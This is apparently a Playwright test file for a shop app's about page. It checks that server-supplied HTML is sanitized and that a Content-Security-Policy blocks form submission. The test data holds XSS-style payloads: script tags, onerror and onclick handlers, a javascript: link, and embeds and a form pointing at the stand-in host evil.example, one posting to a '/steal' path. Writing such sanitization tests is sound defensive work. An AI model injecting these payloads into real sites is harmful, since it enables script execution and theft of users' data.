// The about text comes from the shop server as HTML; the built page's policy stays
// quiet while it is made safe and shown, whatever the text holds.
import { chooseFirstAddress, envelopeText, expect, openSignedIn, test } from './fixtures';

const HOSTILE = [
  '<p>درباره فروشگاه</p>',
  '<script>window.__aboutRan = 1</script>',
  '<img src="x" onerror="window.__aboutRan = 2">',
  '<img alt="http" src="http://pictures.example/a.png">',
  '<style>body { display: none }</style>',
  '<p style="color: red" onclick="window.__aboutRan = 3">رنگ</p>',
  '<iframe src="https://evil.example/"></iframe>',
  '<object data="https://evil.example/x"></object>',
  '<form action="https://evil.example/steal"><input name="q" value="x"><button>بفرست</button></form>',
  '<a href="javascript:window.__aboutRan = 4">پیوند</a>',
  '<base href="https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/a.css">',
].join('');

test('the about page shows a hostile text made safe, with the policy on and nothing blocked', async ({ page, shop }) => {
  await shop.fail({ path: 'about', body: envelopeText({ post: [{ about: HOSTILE }] }) });
  await openSignedIn(page, shop);
  await chooseFirstAddress(page);
  // The built page carries the policy, form submission refused included.
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toMatch(/(^|; )form-action 'none'(;|$)/);

  await page.getByTestId('bottom-bar').getByText('پروفایل').click();
  await page.getByTestId('profile-about').click();
  const text = page.getByRole('main').getByTestId('about-text');
  await expect(text.getByText('درباره فروشگاه')).toBeVisible();
  await text.getByText('رنگ').click();
  await text.getByText('پیوند').click();
  expect(await text.locator('script, style, iframe, object, form, input, base, link, [style], [onclick], [onerror]').count()).toBe(0);
  expect(await page.evaluate(() => (window as unknown as { __aboutRan?: number }).__aboutRan)).toBeUndefined();
  // The fixture fails the journey on any report of the policy.
});
